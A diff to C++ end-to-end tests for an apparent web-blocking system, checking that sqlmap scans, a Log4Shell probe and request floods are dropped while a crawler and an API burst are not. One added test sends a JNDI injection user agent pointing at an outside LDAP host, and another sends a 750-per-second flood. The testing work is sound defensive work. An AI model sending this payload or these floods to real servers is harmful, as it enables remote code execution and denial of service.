@@ -47,6 +47,7 @@ namespace fs = std::filesystem;
 using e2e_test::kClientAddress;
 using e2e_test::kSecondClientAddress;
 using e2e_test::kServerAddress;
+using e2e_test::kThirdClientAddress;
 using e2e_test::NetworkPair;
 using host_test::kAgentHost;
 using host_test::ReadFile;
@@ -505,10 +506,11 @@ TEST_F(WebDecisions, AllowlistedAddressIsNeverDropped) {
   EXPECT_EQ(Command({"blocks"}), "no active blocks\n");
 }
 
-// A real scanner and a real crawler at one site: sqlmap with its own user
-// agent is dropped within its first requests; wget crawling 500 pages whose
-// links carry query strings gets every page and is never dropped.
-TEST_F(WebDecisions, SqlmapIsDroppedAtItsFirstRequestsAndACrawlerNeverIs) {
+// A real scanner, a probe and a real crawler at one site: sqlmap with its
+// own user agent is dropped within its first requests, a Log4Shell user
+// agent at its request; wget crawling 500 pages whose links carry query
+// strings gets every page and is never dropped.
+TEST_F(WebDecisions, ScannersAreDroppedAtTheirFirstRequestsAndACrawlerNeverIs) {
   ASSERT_TRUE(Installed(kSqlmap));
   ASSERT_TRUE(Installed(kWget));
   StartSite({});
@@ -571,12 +573,27 @@ TEST_F(WebDecisions, SqlmapIsDroppedAtItsFirstRequestsAndACrawlerNeverIs) {
   EXPECT_NE(decided.find(" scanner (score "), std::string::npos) << decided;
   EXPECT_NE(decided.find("-> blocked"), std::string::npos) << decided;
   EXPECT_NE(BlocksOf(kClientAddress), "");
+
+  // One request with a Log4Shell user agent.
+  {
+    ASSERT_TRUE(net_.Connects(kThirdClientAddress));
+    DropWatch probe(net_, kThirdClientAddress);
+    EXPECT_EQ(net_.HttpStatus(kThirdClientAddress, kSitePort,
+                              Get("/index.html", "${jndi:ldap://198.51.100.1:1389/a}")),
+              403);
+    EXPECT_TRUE(transport_test::WaitFor([&] { return probe.dropped(); }, 30))
+        << "the Log4Shell probe's address was not dropped";
+    EXPECT_FALSE(net_.Connects(kThirdClientAddress, kDroppedWaitMs));
+    EXPECT_NE(DecisionsOf(kThirdClientAddress).find(" exploit (score "), std::string::npos)
+        << Command({"decisions"});
+    DropFigures("log4shell", kThirdClientAddress, probe);
+  }
   EXPECT_TRUE(net_.Connects(kSecondClientAddress)) << "the crawler is dropped too";
 }
 
-// Requests at a pace from one address: a flood of one URL (600 a second)
-// crosses web-feed's CC limit and is dropped through its class-0 record; an
-// API burst (150 a second, a few texts CRS refuses) never is.
+// Requests at a pace from one address: floods (600 and 750 a second) cross
+// web-feed's CC limit and are dropped through its class-0 record; an API
+// burst (150 a second, a few texts CRS refuses) never is.
 TEST_F(WebDecisions, FloodIsDroppedAndAnApiBurstNeverIs) {
   StartSite({});
   fs::create_directories(site_ + "/html/api");
@@ -604,24 +621,39 @@ TEST_F(WebDecisions, FloodIsDroppedAndAnApiBurstNeverIs) {
   EXPECT_TRUE(net_.Connects(kSecondClientAddress)) << "the API client is dropped";
   Figure("burst_refused", refused);
 
-  ASSERT_TRUE(net_.Connects(kClientAddress));
-  DropWatch watch(net_, kClientAddress);
-  const std::vector<int> flood = Paced(
-      kClientAddress, 3000, 600, [](int) { return Get("/index.html"); }, true);
-  EXPECT_TRUE(transport_test::WaitFor([&] { return watch.dropped(); }, 30))
-      << "the flood's address was not dropped";
-  EXPECT_FALSE(net_.Connects(kClientAddress, kDroppedWaitMs))
-      << "packets from the flood still arrive";
-  EXPECT_TRUE(transport_test::WaitFor([&] { return WebEvents(kClientAddress, 0) == 1; }, 20))
-      << "no CC event for the flood";
-  const std::string decided = DecisionsOf(kClientAddress);
-  EXPECT_NE(decided.find(" cc (score "), std::string::npos) << decided;
-  EXPECT_NE(decided.find("-> blocked"), std::string::npos) << decided;
-  EXPECT_NE(BlocksOf(kClientAddress), "");
+  // Floods at a pace, each from an address of its own: one URL, and one
+  // query string after the other.
+  struct Flood {
+    std::string name;
+    std::string source;
+    double rate;
+    std::function<std::string(int)> request;
+  };
+  const Flood floods[] = {
+      {"flood", kClientAddress, 600, [](int) { return Get("/index.html"); }},
+      {"distinct_flood", kThirdClientAddress, 750,
+       [](int i) { return Get("/search.html?q=item+" + std::to_string(i) + "&sort=price"); }},
+  };
+  for (const Flood& flood : floods) {
+    SCOPED_TRACE(flood.name);
+    ASSERT_TRUE(net_.Connects(flood.source));
+    DropWatch watch(net_, flood.source);
+    const std::vector<int> sent = Paced(flood.source, 3000, flood.rate, flood.request, true);
+    EXPECT_TRUE(transport_test::WaitFor([&] { return watch.dropped(); }, 30))
+        << "the flood's address was not dropped";
+    EXPECT_FALSE(net_.Connects(flood.source, kDroppedWaitMs))
+        << "packets from the flood still arrive";
+    EXPECT_TRUE(transport_test::WaitFor([&] { return WebEvents(flood.source, 0) == 1; }, 20))
+        << "no CC event for the flood";
+    const std::string decided = DecisionsOf(flood.source);
+    EXPECT_NE(decided.find(" cc (score "), std::string::npos) << decided;
+    EXPECT_NE(decided.find("-> blocked"), std::string::npos) << decided;
+    EXPECT_NE(BlocksOf(flood.source), "");
+    DropFigures(flood.name, flood.source, watch);
+    Figure(flood.name + "_sent",
+           static_cast<int64_t>(sent.size()) - std::count(sent.begin(), sent.end(), -1));
+  }
   EXPECT_TRUE(net_.Connects(kSecondClientAddress)) << "the API client is dropped too";
-  DropFigures("flood", kClientAddress, watch);
-  Figure("flood_sent",
-         static_cast<int64_t>(flood.size()) - std::count(flood.begin(), flood.end(), -1));
 }
 
 }  // namespace
